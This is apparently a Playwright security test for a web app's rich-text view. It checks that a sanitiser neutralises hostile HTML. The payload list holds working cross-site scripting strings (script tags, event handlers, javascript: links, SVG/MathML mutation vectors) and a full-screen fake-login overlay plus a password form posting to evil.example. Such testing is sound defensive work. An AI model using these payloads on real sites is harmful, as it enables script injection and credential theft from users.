import { expect, test } from '@playwright/test'
import { quiet, trackRequests } from './support/quiet'

// Every request of the page counts from its start, for the checks that wait until it is quiet.
test.beforeEach(({ page }) => trackRequests(page))

// Server HTML as an attacker would write it, through the real sanitiser (DOMPurify in
// Chromium, then the view's own allow-lists) and drawn by the rich-text page.
const PAYLOADS: Array<[string, string]> = [
  ['an overlay link', '<p>正文</p><a href="https://evil.example/" style="position:fixed; inset:0; z-index:2147483647; display:block; background-color:#c00; color:#fff; font-size:40px">系统升级，请重新登录</a>'],
  ['offsets and transform', '<div style="position:absolute; top:-200px; left:-200px; width:2000px; height:2000px; transform:scale(5); background-color:#000">x</div>'],
  ['a script address in a style', '<p style="background:url(javascript:window.__pwned=1); color:red">x</p>'],
  ['a script element', '<p>正文</p><script>window.__pwned=1</script>'],
  ['event handlers', '<img src="x" onerror="window.__pwned=1"><p onclick="window.__pwned=1" onmouseover="window.__pwned=1">点</p>'],
  ['an inline frame', '<iframe src="https://evil.example/" srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
  ['an svg mutation', '<svg><p><style><img src=x onerror="window.__pwned=1"></style></p></svg>'],
  ['a math mutation', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">'],
  ['a form over the page', '<form action="https://evil.example/"><input name="pwd"><button>登录</button></form>'],
  ['a script link', '<a href="java&#x09;script:window.__pwned=1">链接</a>'],
]

for (const [name, html] of PAYLOADS) {
  test(`hostile rich text stays inert and inside its box: ${name}`, async ({ page }) => {
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    await page.goto('/')
    await page.evaluate((h) => localStorage.setItem('lts:nodes', JSON.stringify(h)), html)
    await page.goto('/#/pages/web-view/rich-text')
    await page.reload()
    const box = page.locator('section.page-frame[data-route="pages/web-view/rich-text"] .rich-text')
    await expect(box).toBeAttached()
    // Its pictures (and whatever a hostile one would set off) have loaded or failed.
    await quiet(page)

    const report = await box.evaluate((root) => {
      const s = getComputedStyle(root)
      const found: string[] = []
      for (const el of Array.from(root.querySelectorAll('*'))) {
        const tag = el.tagName.toLowerCase()
        if (['script', 'style', 'iframe', 'svg', 'math', 'form', 'input', 'button', 'object', 'embed'].includes(tag)) found.push(`<${tag}>`)
        for (const a of Array.from(el.attributes)) {
          if (/^on/i.test(a.name)) found.push(`${tag}[${a.name}]`)
          if (/javascript:/i.test(a.value)) found.push(`${tag}[${a.name}]=${a.value}`)
        }
        const cs = getComputedStyle(el)
        if (cs.position !== 'static' || cs.transform !== 'none' || cs.backgroundImage !== 'none') found.push(`${tag} placed ${cs.position} ${cs.transform} ${cs.backgroundImage}`)
      }
      // Nothing of the markup answers a tap outside the box.
      const r = root.getBoundingClientRect()
      for (let x = 5; x < innerWidth; x += 40)
        for (let y = 5; y < innerHeight; y += 40) {
          if (x >= r.left && x <= r.right && y >= r.top && y <= r.bottom) continue
          const hit = document.elementFromPoint(x, y)
          if (hit && root.contains(hit)) found.push(`drawn at ${x},${y}`)
        }
      return {
        found,
        box: [s.position, s.overflow, s.contain, s.isolation],
        pwned: (window as unknown as { __pwned?: unknown }).__pwned,
      }
    })
    expect(report.found).toEqual([])
    expect(report.box).toEqual(['relative', 'hidden', 'paint', 'isolate'])
    expect(report.pwned).toBeUndefined()
    expect(dialogs).toEqual([])
    // The page's own bar is still what a tap at the top reaches.
    await expect(page.locator('section.page-frame[data-route="pages/web-view/rich-text"] .nav-bar')).toBeVisible()
  })
}
